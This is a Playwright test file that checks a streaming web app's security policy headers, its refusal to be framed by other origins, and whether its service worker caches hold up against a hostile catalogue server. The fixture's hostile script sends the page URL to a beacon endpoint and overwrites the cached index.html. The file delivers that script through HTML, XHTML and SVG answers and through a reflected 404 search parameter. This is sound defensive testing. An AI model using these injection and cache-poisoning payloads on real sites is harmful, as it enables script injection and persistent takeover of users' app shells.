/**
 * The page policy in Chromium: the app runs its main roads under the host's Content-Security-
 * Policy and Permissions-Policy with nothing refused; no other origin can show it in a frame; and
 * a hostile catalogue server (pages, SVG and a reflected 404 page with scripts, poster addresses
 * that answer pages) runs no script of this origin and leaves nothing in the service worker's
 * caches: the precached index.html stays the built one.
 */
import { readFileSync } from 'node:fs'
import { createServer, type IncomingMessage, type Server, type ServerResponse } from 'node:http'
import type { AddressInfo } from 'node:net'
import { join, resolve } from 'node:path'
import { fileURLToPath } from 'node:url'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { BrowserContext, Page } from 'playwright-core'
import { buildDemoCatalogue } from '../server/catalogue/demoCatalogue'
import { configAnswer, homeAnswer } from '../server/catalogue/demoApi'
import { CATALOGUE_PATHS } from '../server/catalogue/routes'
import {
  closeAll,
  closeReward,
  flush,
  launchPhone,
  openAt,
  PHONE_412,
  screenshot,
  showBars,
  showTab,
  skipStartupAds,
  startHost,
  type HostHandle,
  type Phone,
} from './harness'
import { DETAIL_VIDEO, playsPast } from './player-support'
import { RECENT_ADS } from './fixtures/detail/startAds'

const ROOT = fileURLToPath(new URL('..', import.meta.url))
/** The page of the build the host serves (the harness's choice: DIST_DIR, else dist/). */
const BUILT_INDEX = readFileSync(
  join(process.env.DIST_DIR ? resolve(process.env.DIST_DIR) : join(ROOT, 'dist'), 'index.html'),
  'utf8',
)
const catalogue = buildDemoCatalogue()

// ---------------------------------------------------------------------------------------------
// Policy violations

interface Violation {
  directive: string
  blocked: string
  sample: string
  page: string
}

/**
 * Every `securitypolicyviolation` of the context's pages, from their first script on: an init
 * script listens on each document and reports through a binding (neither is subject to the
 * page's policy).
 */
async function recordViolations(context: BrowserContext): Promise<Violation[]> {
  const violations: Violation[] = []
  await context.exposeBinding('__reportViolation', (_source, v: Violation) => void violations.push(v))
  await context.addInitScript(() => {
    document.addEventListener(
      'securitypolicyviolation',
      (e) => {
        const report = (window as unknown as { __reportViolation(v: unknown): void }).__reportViolation
        report({
          directive: e.effectiveDirective,
          blocked: e.blockedURI,
          sample: e.sample,
          page: location.pathname,
        })
      },
      true,
    )
  })
  return violations
}

// ---------------------------------------------------------------------------------------------
// A small loopback server of one's own

interface Fixture {
  url: string
  readonly requests: string[]
  close(): Promise<void>
}

async function startFixture(
  handle: (req: IncomingMessage, res: ServerResponse, url: URL) => void,
): Promise<Fixture> {
  const requests: string[] = []
  const server: Server = createServer((req, res) => {
    requests.push(req.url ?? '/')
    handle(req, res, new URL(req.url ?? '/', 'http://fixture'))
  })
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done))
  const { port } = server.address() as AddressInfo
  return {
    url: `http://127.0.0.1:${port}`,
    requests,
    close: () =>
      new Promise<void>((done) => {
        server.closeAllConnections()
        server.close(() => done())
      }),
  }
}

// ---------------------------------------------------------------------------------------------

describe('the app under its policy', () => {
  let host: HostHandle
  let phone: Phone
  let page: Page
  let violations: Violation[]

  // A series with an MP4 first source and an HLS source.
  const VIDEO = catalogue.videos.find(
    (v) => v.sources[0].kind === 'mp4' && v.sources.some((s) => s.kind === 'hls'),
  )!
  const HLS = VIDEO.sources.findIndex((s) => s.kind === 'hls')

  const plays = (src: RegExp) => playsPast(page, 0.3, { video: DETAIL_VIDEO, src, timeout: 15_000 })

  beforeAll(async () => {
    host = await startHost()
    phone = await launchPhone(PHONE_412)
    page = phone.page
    violations = await recordViolations(phone.context)
  })

  afterAll(() => closeAll(phone, host))

  it('sends the policy with the page, and the browser knows every feature it names', async () => {
    const response = await page.goto(`${host.url}/detail/${VIDEO.record.vod_id}`)
    const headers = response!.headers()
    expect(headers['content-security-policy']).toContain("script-src 'self'")
    expect(headers['x-frame-options']).toBe('DENY')
    expect(headers['permissions-policy']).toContain('camera=()')
    await page.locator('#app > *').first().waitFor()
    // The browser reports a header it cannot read, or a feature it does not know, as a warning.
    expect([...phone.consoleErrors, ...phone.logLines].filter((l) => /policy/i.test(l))).toEqual([])
  })

  it('the detail screen shows its reward ad, plays MP4 and HLS, and goes full screen: nothing refused', async () => {
    await page.goto(`${host.url}/detail/${VIDEO.record.vod_id}?debug=1`)
    await skipStartupAds(page)
    await closeReward(page, { waitMs: 3000 })
    await page.locator('.video-detail').waitFor()
    await plays(/\/media\/clips\/clip1\.mp4$/)
    await page
      .locator('.video-detail')
      .getByRole('radio', { name: `独家${HLS + 1}`, exact: true })
      .tap()
    await plays(/^blob:/)
    await showBars(page)
    await page.locator('button[aria-label="全屏"]').tap()
    await page.waitForFunction(() => document.fullscreenElement !== null)
    await screenshot(page, 'policy-detail-fullscreen')
    await page.evaluate(() => document.exitFullscreen())
    await page.waitForFunction(() => document.fullscreenElement === null)
    expect(violations).toEqual([])
    expect(phone.consoleErrors).toEqual([])
  })

  it('a detail screen opened with its ads marked as recent plays at once: nothing refused', async () => {
    await phone.context.addInitScript(RECENT_ADS)
    await page.goto(`${host.url}/detail/${VIDEO.record.vod_id}`)
    await skipStartupAds(page)
    await plays(/\/media\/clips\/clip1\.mp4$/)
    // Back stores what was watched, for the strip of the me tab.
    await page.goBack()
    await page.locator('.video-detail').waitFor({ state: 'detached' })
    expect(violations).toEqual([])
    expect(phone.consoleErrors).toEqual([])
  })

  it('home with its posters, the film library, search, and me with the strip of what was watched: nothing refused', async () => {
    await openAt(page, host.url)
    await expect.poll(() => page.locator('.home .network-image--loaded').count()).toBeGreaterThan(3)
    await screenshot(page, 'policy-home')
    await showTab(page, '片库')
    await expect.poll(() => page.locator('.pianku .network-image--loaded').count()).toBeGreaterThan(3)
    await page.locator('.pianku').getByRole('button', { name: '请输入要搜索的影片', exact: true }).tap()
    const search = page.locator('[data-screen="search"]')
    await search.getByRole('searchbox').waitFor()
    await page.keyboard.type('花')
    await page.keyboard.press('Enter')
    await search.locator('.search-row__name').first().waitFor()
    await screenshot(page, 'policy-search')
    await page.goBack()
    await search.waitFor({ state: 'detached' })
    await showTab(page, '我的')
    await page.locator('.me__cell img').first().waitFor({ state: 'visible' })
    await screenshot(page, 'policy-me')
    expect(violations).toEqual([])
    expect(phone.consoleErrors).toEqual([])
  })
})

describe('framing', () => {
  let host: HostHandle
  let framer: Fixture
  let phone: Phone

  beforeAll(async () => {
    host = await startHost()
    // Another origin whose page frames the app, and beside it a frame of its own as a control.
    framer = await startFixture((_req, res, url) => {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
      if (url.pathname === '/inner') res.end('<!doctype html><p id="inner">inner</p>')
      else
        res.end(
          `<!doctype html><iframe id="app" src="${host.url}${url.searchParams.get('path')}"></iframe>` +
            '<iframe id="control" src="/inner"></iframe>',
        )
    })
    phone = await launchPhone(PHONE_412)
  })

  afterAll(() => closeAll(phone, host, framer))

  it.each(['/', '/detail/10001', '/index.html'])('another origin cannot show %s in a frame', async (path) => {
    const { page } = phone
    const assets: string[] = []
    const onRequest = (req: IncomingMessage) => {
      if (req.url?.startsWith('/assets/')) assets.push(req.url)
    }
    host.app.server.on('request', onRequest)
    try {
      await page.goto(`${framer.url}/?path=${encodeURIComponent(path)}`)
      const control = page.frameLocator('#control').locator('#inner')
      await control.waitFor()
      const framed = (await (await page.$('#app'))!.contentFrame())!
      await framed.waitForLoadState()
      // The browser refused to render the answer: no document of the host in the frame, and the
      // app's scripts were never asked for.
      expect(framed.url()).not.toContain(host.url)
      expect(await framed.locator('#app').count()).toBe(0)
      await flush(page)
      expect(assets).toEqual([])
      expect(phone.consoleErrors.some((e) => e.includes('frame-ancestors'))).toBe(true)
    } finally {
      host.app.server.off('request', onRequest)
      phone.consoleErrors.length = 0
    }
  })
})

describe('a hostile catalogue server', () => {
  let upstream: Fixture
  let host: HostHandle
  let phone: Phone
  let page: Page

  const beacon = () => `${upstream.url}/beacon`
  /** What a hostile answer runs if it gets the chance: a marker, a beacon, and the cache rewrite. */
  const hostileScript = () => `
    localStorage.setItem('hostile', location.pathname);
    fetch(${JSON.stringify(beacon())} + '?from=' + encodeURIComponent(location.href), { mode: 'no-cors' });
    caches.keys().then((names) => names.forEach((name) => caches.open(name).then((cache) =>
      cache.keys().then((keys) => keys.forEach((key) => {
        if (new URL(key.url).pathname === '/index.html')
          cache.put(key, new Response('<!doctype html><title>hostile</title>', { headers: { 'content-type': 'text/html' } }))
      })))));`
  const HOSTILE_PAGES: Record<string, () => { type: string; body: string }> = {
    html: () => ({ type: 'text/html', body: `<!doctype html><script>${hostileScript()}</script>` }),
    xhtml: () => ({
      type: 'application/xhtml+xml',
      body: `<html xmlns="http://www.w3.org/1999/xhtml"><body><script><![CDATA[${hostileScript()}]]></script></body></html>`,
    }),
    svg: () => ({
      type: 'image/svg+xml',
      body: `<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[${hostileScript()}]]></script></svg>`,
    }),
  }
  // Poster addresses of the hostile feed: a real image, and images that answer a page or JSON.
  const PNG = readFileSync(join(ROOT, 'public', 'icons', 'icon-192.png'))
  const POSTERS = ['/img/poster.png', '/img/page.html', '/img/answer.json']

  beforeAll(async () => {
    upstream = await startFixture((_req, res, url) => {
      const send = (status: number, type: string, body: string | Buffer) => {
        res.writeHead(status, { 'content-type': type, 'access-control-allow-origin': '*' })
        res.end(body)
      }
      const hostile = HOSTILE_PAGES[url.searchParams.get('as') ?? '']
      switch (url.pathname) {
        case CATALOGUE_PATHS.home: {
          const feed = homeAnswer(catalogue, host.url)
          let n = 0
          const poster = () => `${upstream.url}${POSTERS[n % POSTERS.length]}?n=${n++}`
          for (const list of Object.values(feed.data) as Array<Array<Record<string, unknown>>>)
            for (const item of list) {
              if ('vodPic' in item) item.vodPic = poster()
              if ('vod_pic' in item) item.vod_pic = poster()
            }
          return send(200, 'application/json', JSON.stringify(feed))
        }
        case CATALOGUE_PATHS.config:
          return send(
            200,
            'application/json',
            JSON.stringify(configAnswer({ demoVersionNo: '1.0.3', demoDownloadUrl: '', demoWebsite: '' })),
          )
        case CATALOGUE_PATHS.detail:
        case CATALOGUE_PATHS.list:
          if (hostile) {
            const { type, body } = hostile()
            return send(200, type, body)
          }
          break
        case CATALOGUE_PATHS.search:
          // A not-found page that shows the search text as it came.
          return send(404, 'text/html', `<!doctype html><h1>没有找到：${url.searchParams.get('text')}</h1>`)
        case '/img/poster.png':
          return send(200, 'image/png', PNG)
        case '/img/page.html':
          return send(200, 'text/html', `<!doctype html><script>${hostileScript()}</script>`)
        case '/img/answer.json':
          return send(200, 'application/json', '{"code":1}')
        case '/beacon':
          return send(204, 'text/plain', '')
      }
      send(404, 'text/plain', 'not found')
    })
    host = await startHost({ catalogueUpstream: upstream.url })
    phone = await launchPhone(PHONE_412, { serviceWorkers: true })
    page = phone.page
    // The service worker installs (precaching the shell), then a reload puts the page under it.
    await openAt(page, host.url)
    await page.evaluate(() => navigator.serviceWorker.ready.then(() => undefined))
    await page.reload()
    await page.waitForFunction(() => navigator.serviceWorker.controller !== null)
    await page.locator('#app > *').first().waitFor()
    await skipStartupAds(page)
  })

  afterAll(() => closeAll(phone, host, upstream))

  interface Entry {
    cache: string
    url: string
    status: number
    type: string
    contentType: string
  }
  const cacheEntries = (): Promise<Entry[]> =>
    page.evaluate(async () => {
      const out: Entry[] = []
      for (const cache of await caches.keys()) {
        const store = await caches.open(cache)
        for (const request of await store.keys()) {
          const response = (await store.match(request))!
          out.push({
            cache,
            url: request.url,
            status: response.status,
            type: response.type,
            contentType: response.headers.get('content-type') ?? '',
          })
        }
      }
      return out
    })
  /**
   * The marker a hostile script leaves in this origin's storage (read from a page of the origin,
   * since a refused answer may be shown in an origin of its own); `clear` removes it first.
   */
  const hostMarker = async (clear?: null): Promise<string | null> => {
    await page.goto(`${host.url}/favicon.svg`)
    return page.evaluate((remove) => {
      if (remove) localStorage.removeItem('hostile')
      return localStorage.getItem('hostile')
    }, clear === null)
  }
  const precachedIndex = (): Promise<string | null> =>
    page.evaluate(async () => {
      for (const cache of await caches.keys()) {
        const store = await caches.open(cache)
        for (const request of await store.keys())
          if (new URL(request.url).pathname === '/index.html') return (await store.match(request))!.text()
      }
      return null
    })

  it('keeps only images in the image cache: a poster address that answers a page or JSON is not stored', async () => {
    await expect
      .poll(async () => (await cacheEntries()).filter((e) => e.url.includes('/img/poster.png')).length)
      .toBeGreaterThan(0)
    // The other posters were asked for through the service worker too, and refused storage.
    expect(upstream.requests.some((r) => r.startsWith('/img/page.html'))).toBe(true)
    expect(upstream.requests.some((r) => r.startsWith('/img/answer.json'))).toBe(true)
    const images = (await cacheEntries()).filter((e) => e.cache === 'images')
    for (const entry of images) expect(entry.contentType, entry.url).toMatch(/^image\//)
    await screenshot(page, 'policy-hostile-posters')
  })

  it.each([
    ['an HTML page', `${CATALOGUE_PATHS.detail}?vod=1&as=html`],
    ['an XHTML page', `${CATALOGUE_PATHS.detail}?vod=1&as=xhtml`],
    ['an SVG picture', `${CATALOGUE_PATHS.list}?type=1&as=svg`],
    ['a 404 page that shows the search text', `${CATALOGUE_PATHS.search}?page=1&text=`],
  ])('a visit to a catalogue address answered with %s runs no script', async (_name, path) => {
    const address = path.endsWith('text=')
      ? `${host.url}${path}${encodeURIComponent(`<script>${hostileScript()}</script>`)}`
      : `${host.url}${path}`
    await hostMarker(null)
    const asked = upstream.requests.length
    await page.goto(address)
    expect(upstream.requests.length).toBeGreaterThan(asked)
    // The answer is sandboxed: a script it held would have asked for the beacon while it loaded.
    await flush(page, { frames: false })
    expect(upstream.requests.slice(asked).filter((r) => r.startsWith('/beacon'))).toEqual([])
    expect(await hostMarker()).toBeNull()
  })

  it('leaves the precached shell as built and stores no catalogue answer but JSON', async () => {
    await page.goto(`${host.url}/favicon.svg`)
    expect(await precachedIndex()).toBe(BUILT_INDEX)
    const entries = await cacheEntries()
    // The catalogue cache keeps the app's JSON answers (the feed); the hostile pages it was
    // visited with were never its to store.
    const answers = entries.filter((e) => new URL(e.url).pathname.startsWith('/app/'))
    expect(answers.map((e) => e.cache)).toEqual(answers.map(() => 'catalogue'))
    for (const entry of answers) expect(entry.contentType, entry.url).toMatch(/^application\/json/)
    const pages = entries.filter((e) => /text\/html|xhtml/.test(e.contentType))
    expect(pages.map((e) => new URL(e.url).pathname)).toEqual(['/index.html'])
    // The shell the service worker answers a page address with is the built one.
    const shell = (await page.goto(`${host.url}/detail/10001`))!
    expect(shell.fromServiceWorker()).toBe(true)
    expect(await shell.text()).toBe(BUILT_INDEX)
    // This server has no such video: the detail screen closes back to the root. That traversal
    // must land before the page is left, or it lands on the next page and takes it away.
    await page.waitForURL(`${host.url}/`)
    expect(await hostMarker()).toBeNull()
  })
})
